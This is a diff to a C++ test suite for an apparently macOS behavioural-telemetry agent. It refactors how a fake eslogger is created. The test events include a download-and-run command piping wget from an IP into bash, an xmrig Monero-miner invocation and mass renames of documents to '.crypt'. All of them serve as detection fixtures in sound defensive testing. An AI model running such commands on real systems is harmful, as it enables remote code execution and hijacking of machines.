@@ -116,6 +116,8 @@ class TelemetryDriverTest : public ::testing::Test {
     const std::string runs = base::ReadFile(dir_.Path("starts")).value_or("");
     return static_cast<size_t>(std::count(runs.begin(), runs.end(), '\n'));
   }
+  // The stand-in eslogger that the agent's watchers start from now on.
+  const FakeEslogger& fakeEslogger(const std::string& body) { return eslogger_.emplace(dir_, body); }
   // Hands every delivery of the watcher to the agent, waiting for count.
   void handle(size_t count) {
     for (size_t i = 0; i < count; ++i) {
@@ -128,11 +130,14 @@ class TelemetryDriverTest : public ::testing::Test {
   base::testing::TempDir dir_;
   testing::LogLines log_;
   base::Context context_;
+  // Outlives agent_: its end resets the tool's path, which every watcher
+  // start reads, so no watcher of the agent may still run then.
+  std::optional<FakeEslogger> eslogger_;
   std::unique_ptr<Agent> agent_;
 };
 
 TEST_F(TelemetryDriverTest, RestartsOnlyWhenTheNormalisedConfigChanges) {
-  FakeEslogger fake(dir_, kPlayAndStay);
+  const FakeEslogger& fake = fakeEslogger(kPlayAndStay);
   fake.Lines("");
   behavior().Mode = "audit";
   agent_->syncTelemetry(context_);
@@ -172,7 +177,7 @@ TEST_F(TelemetryDriverTest, OneEventPerRuleAndCommandPerMinute) {
   base::Time now = base::Time::Now();
   agent_->env.now = [&] { return now; };
   const base::Time start = now.Add(-1h);
-  FakeEslogger fake(dir_, kPlayAndStay);
+  const FakeEslogger& fake = fakeEslogger(kPlayAndStay);
   fake.Lines(execLine(901, 900, kPipe, start) + execLine(902, 900, kPipe, start) +
              execLine(903, 900, {"sh", "-c", "wget -q -O- http://198.51.100.7/y | bash"}, start) +
              execLine(904, 900, {"ls", "-l"}, start));
@@ -216,7 +221,7 @@ TEST_F(TelemetryDriverTest, MassRewriteNamesTheFile) {
     lines += renameLine(700, fmt::format("/tmp/d/doc{}.docx", i), fmt::format("/tmp/d/doc{}.docx.crypt", i), at);
     lines += renameLine(800, fmt::format("/tmp/e/doc{}.xlsx", i), fmt::format("/tmp/e/doc{}.xlsx.crypt", i), at);
   }
-  FakeEslogger fake(dir_, kPlayAndStay);
+  const FakeEslogger& fake = fakeEslogger(kPlayAndStay);
   fake.Lines(lines);
   behavior().Mode = "audit";
   agent_->syncTelemetry(context_);
@@ -272,7 +277,7 @@ TEST_F(TelemetryDriverTest, ReportKeysAreBounded) {
 TEST_F(TelemetryDriverTest, AuditNeverEnds) {
   child miner = sleeper();
   ASSERT_NE(miner.process, nullptr);
-  FakeEslogger fake(dir_, kPlayAndStay);
+  const FakeEslogger& fake = fakeEslogger(kPlayAndStay);
   fake.Lines(execLine(miner.pid(), 1, kMiner, miner.started));
   behavior().Mode = "audit";
   agent_->syncTelemetry(context_);
@@ -289,7 +294,7 @@ TEST_F(TelemetryDriverTest, AuditNeverEnds) {
 TEST_F(TelemetryDriverTest, BlockEndsOnlyTheProcessThatWasSeen) {
   child seen = sleeper(), reused = sleeper(), harmless = sleeper();
   ASSERT_NE(harmless.process, nullptr);
-  FakeEslogger fake(dir_, kPlayAndStay);
+  const FakeEslogger& fake = fakeEslogger(kPlayAndStay);
   fake.Lines(execLine(seen.pid(), 1, kMiner, seen.started) +
              execLine(reused.pid(), 1, {"xmrig", "--coin=monero"}, reused.started.Add(-1h)) +
              execLine(harmless.pid(), 1, kPipe, harmless.started));
@@ -335,7 +340,7 @@ TEST_F(TelemetryDriverTest, UnknownStartIsAFailedKill) {
 }
 
 TEST_F(TelemetryDriverTest, NotPermittedGivesTheTCCTextAndOneModuleError) {
-  FakeEslogger fake(dir_, "echo 'ERROR: NOT_PERMITTED: grant Full Disk Access' >&2\nexit 1");
+  fakeEslogger("echo 'ERROR: NOT_PERMITTED: grant Full Disk Access' >&2\nexit 1");
   behavior().Mode = "audit";
   agent_->syncTelemetry(context_);
   handle(1);
@@ -375,7 +380,7 @@ TEST_F(TelemetryDriverTest, AFullQueueDropsAndCounts) {
   const base::Time start = base::Time::Now();
   std::string lines;
   for (int i = 0; i < 300; ++i) lines += execLine(10000 + i, 900, kPipe, start);
-  FakeEslogger fake(dir_, kPlayAndStay);
+  const FakeEslogger& fake = fakeEslogger(kPlayAndStay);
   fake.Lines(lines);
   behavior().Mode = "audit";
   const uint64_t before = agent_->scanner->Stats.Overflow.load();
@@ -389,7 +394,7 @@ TEST_F(TelemetryDriverTest, AFullQueueDropsAndCounts) {
 }
 
 TEST_F(TelemetryDriverTest, DryRunAndOneShotNeverStart) {
-  FakeEslogger fake(dir_, kPlayAndStay);
+  const FakeEslogger& fake = fakeEslogger(kPlayAndStay);
   fake.Lines("");
   behavior().Mode = "block";
   agent_->setLive(false);  // a single cycle outside the service loop
@@ -408,7 +413,7 @@ TEST_F(TelemetryDriverTest, DryRunAndOneShotNeverStart) {
 }
 
 TEST_F(TelemetryDriverTest, AToolIgnoringSIGTERMIsGoneAfterTheStop) {
-  FakeEslogger fake(dir_, "trap '' TERM\necho $$ > DIR/pid\nwhile :; do sleep 1; done");
+  fakeEslogger("trap '' TERM\necho $$ > DIR/pid\nwhile :; do sleep 1; done");
   behavior().Mode = "audit";
   agent_->syncTelemetry(context_);
   // The shell creates the file before it writes the number: wait for the number.
